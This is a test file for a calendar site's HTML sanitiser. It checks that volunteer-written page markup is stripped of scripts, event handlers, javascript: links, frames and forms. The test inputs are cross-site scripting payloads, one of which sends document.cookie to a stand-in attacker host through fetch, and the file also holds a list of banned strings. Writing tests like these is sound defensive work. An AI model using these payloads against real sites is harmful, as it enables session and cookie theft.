/*
 * Checks what is left of a volunteer's HTML before it becomes a Prasang page. The first tests call
 * the sanitiser and the document wrapper directly and compare exact strings, so the way tags are
 * written out counts too. The last one sends markup through a logged-in save and reads the stored
 * file, which shows that the save itself applies the cleaning.
 */
import { readFileSync } from "node:fs";
import { join } from "node:path";
import { afterEach, beforeEach, expect, test } from "vitest";
import { bodyOfDocument, prasangDocument, sanitizePageBody } from "./page-html.ts";
import { adminUnderTest, dataFolderWithAccount, removeFolder } from "./test-support.ts";

// Each row gives a name, the input and the exact output. Scripts, styles, frames and SVG go with
// their content, while a form loses its tags but keeps its text, here `Go`. A link with a refused
// address stays as a link without `href`, and a picture stays without `src`.
test.each([
  ["a script", "<p>a</p><script>alert(1)</script>", "<p>a</p>"],
  ["a script in capitals", "<p>a</p><SCRIPT SRC=//evil.example/x.js></SCRIPT>", "<p>a</p>"],
  [
    "an event attribute",
    '<img src="/calendar/images/a.png" onerror="alert(1)">',
    '<img src="/calendar/images/a.png" />',
  ],
  [
    "a javascript: link",
    '<a href="javascript:alert(1)">x</a>',
    '<a rel="noopener noreferrer">x</a>',
  ],
  [
    "a javascript: link in disguise",
    '<a href=" JaVaScRiPt:alert(1)">x</a>',
    '<a rel="noopener noreferrer">x</a>',
  ],
  [
    "an entity-encoded javascript: link",
    '<a href="&#106;avascript:alert(1)">x</a>',
    '<a rel="noopener noreferrer">x</a>',
  ],
  ["a data: picture", '<img src="data:image/svg+xml,<svg onload=alert(1)>">', "<img />"],
  ["a protocol-relative picture", '<img src="//evil.example/a.png">', "<img />"],
  [
    "a form",
    '<form action="https://evil.example"><input name="p"><button>Go</button></form>',
    "Go",
  ],
  ["a frame", '<iframe src="https://evil.example"></iframe><p>b</p>', "<p>b</p>"],
  [
    "an inline SVG with script",
    "<svg><script>alert(1)</script><text>t</text></svg><p>c</p>",
    "<p>c</p>",
  ],
  ["a style", '<p style="position:fixed">d</p><style>p{}</style>', "<p>d</p>"],
  ["an object", '<object data="x.swf"></object><embed src="x.swf"><p>e</p>', "<p>e</p>"],
])("%s is taken out", (_, html, kept) => {
  expect(sanitizePageBody(html)).toBe(kept);
});

test("what a Prasang page is made of stays: headings, paragraphs, bold, lists, links, pictures", () => {
  const html =
    "<h1>Kirtan</h1><h2>Part</h2><p>Text <strong>strong</strong> <b>b</b> <em>e</em></p>" +
    "<ul><li>one</li></ul><ol><li>two</li></ol><blockquote>q</blockquote>" +
    '<p><a href="https://temple.example/story">story</a><br><img src="/calendar/images/kite.png" alt="A kite"></p>';
  // The output differs from the input in two ways: the link gains a `rel`, and `br` and `img` are
  // written self-closed.
  expect(sanitizePageBody(html)).toBe(
    "<h1>Kirtan</h1><h2>Part</h2><p>Text <strong>strong</strong> <b>b</b> <em>e</em></p>" +
      "<ul><li>one</li></ul><ol><li>two</li></ol><blockquote>q</blockquote>" +
      '<p><a href="https://temple.example/story" rel="noopener noreferrer">story</a><br /><img src="/calendar/images/kite.png" alt="A kite" /></p>',
  );
});

// The title comes from an `h2` here, so the first heading need not be an `h1`. Its `&amp;` must
// stay escaped exactly once, and the body must come back from the document unchanged. Without a
// heading the day number makes the title.
test("a page is titled by its first heading, in the script it is written in", () => {
  const page = prasangDocument(12, "<h2>નવી &amp; શરૂઆત</h2><p>x</p>");
  expect(page).toContain('<html lang="gu">');
  expect(page).toContain("<title>નવી &amp; શરૂઆત</title>");
  expect(bodyOfDocument(page)).toBe("<h2>નવી &amp; શરૂઆત</h2><p>x</p>");
  expect(prasangDocument(3, "<p>no heading</p>")).toContain("<title>Prasang 3</title>");
});

let dataDir: string;
// Stands at file level, so it also runs for the tests above, which do not use the folder.
beforeEach(async () => {
  dataDir = await dataFolderWithAccount();
});
afterEach(() => removeFolder(dataDir));

test("the stored page is sanitised whatever the browser sent, and served without script", async () => {
  const admin = adminUnderTest(dataDir);
  const cookie = await admin.logIn();
  // Read first for its version, which the save has to send back.
  const { json } = await admin.call("/admin/api/prasang/40", { cookie });
  const hostile =
    '<h1 onclick="alert(1)">Dhun</h1><script>document.cookie</script>' +
    '<img src=x onerror="fetch(\'//evil.example/\'+document.cookie)"><a href="javascript:alert(1)">tap</a>';
  const saved = await admin.call("/admin/api/prasang/40", {
    method: "PUT",
    body: { version: json.version, html: hostile },
    cookie,
  });
  expect(saved.status).toBe(200);
  const file = readFileSync(join(dataDir, "prasang/psg40.html"), "utf8");
  expect(file).toContain("<h1>Dhun</h1>");
  // `document.cookie` stands both in the script's text and in the `onerror` value, so its absence
  // shows that content and attribute values went along with their tags and names.
  for (const banned of ["<script", "onerror", "onclick", "javascript:", "document.cookie"]) {
    expect(file).not.toContain(banned);
  }
});
